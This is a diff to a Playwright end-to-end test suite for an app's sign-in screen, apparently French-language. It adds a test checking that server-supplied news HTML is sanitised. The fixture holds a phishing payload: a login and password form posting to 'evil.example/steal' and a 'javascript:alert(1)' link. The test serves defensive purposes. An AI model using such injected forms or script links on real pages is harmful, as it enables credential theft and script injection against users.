@@ -45,6 +45,9 @@ function expireSession(page: Page): Promise<void> {
 }
 
 test.describe('sign-in road hardening', () => {
+  // Each journey starts from the fake back end's own answers, whatever an earlier one overrode.
+  test.beforeEach(({ backend }) => backend.reset());
+
   test('the console shows no token, password, social security number, phone or e-mail', async ({
     page,
     backend,
@@ -113,6 +116,47 @@ test.describe('sign-in road hardening', () => {
     await expect(page.locator('ion-toast')).toContainText('Une erreur inconnue est survenue');
     await expect(page).toHaveURL(/\/auth\/login$/);
     expect((await stored(page))['CapacitorStorage.token']).toBeUndefined();
+  });
+
+  test('a news reply draws no form, field or script link, and its web link opens outside', async ({
+    page,
+    backend,
+  }) => {
+    await backend.override({ method: 'GET', path: '/openDatas/getAPIMaintenance/KTW', body: { up: false } });
+    await backend.override({
+      method: 'GET',
+      path: '/news/getNews/KTW/0',
+      body: [
+        {
+          NWS_ID: 41,
+          NWS_TYPE: 'anonymous',
+          NWS_TITRE: 'Vérifiez votre compte',
+          NWS_MESSAGE:
+            '<p>Reconnectez-vous ici :</p><form action="https://evil.example/steal" method="post">' +
+            '<input name="login" placeholder="Identifiant"><input type="password" name="pw">' +
+            '<button type="submit">Valider</button></form>' +
+            '<a href="javascript:alert(1)">piège</a> <a href="https://www.example.org/aide">aide</a>',
+          NWS_FULLSCREEN: 0,
+        },
+      ],
+    });
+    await page.goto('/auth/login');
+    const message = page.locator('ion-modal app-news-entry-modal .news-message');
+    await expect(message).toContainText('Reconnectez-vous ici');
+    await expect(message.locator('form, input, button, textarea, select, iframe')).toHaveCount(0);
+    await expect(message.locator('a[href^="javascript:"]')).toHaveCount(0);
+    await expect(message.getByRole('link', { name: 'aide' })).toHaveAttribute(
+      'href',
+      'https://www.example.org/aide',
+    );
+    expect(await message.innerHTML()).not.toContain('evil.example');
+
+    // The partner site is answered here: nothing leaves the machine.
+    await page.context().route('https://www.example.org/**', (route) => route.fulfill({ body: 'aide' }));
+    const popup = page.waitForEvent('popup');
+    await message.getByRole('link', { name: 'aide' }).click();
+    expect((await popup).url()).toBe('https://www.example.org/aide');
+    await expect(page).toHaveURL(/\/auth\/login$/);
   });
 
   test.describe('an ended session', () => {
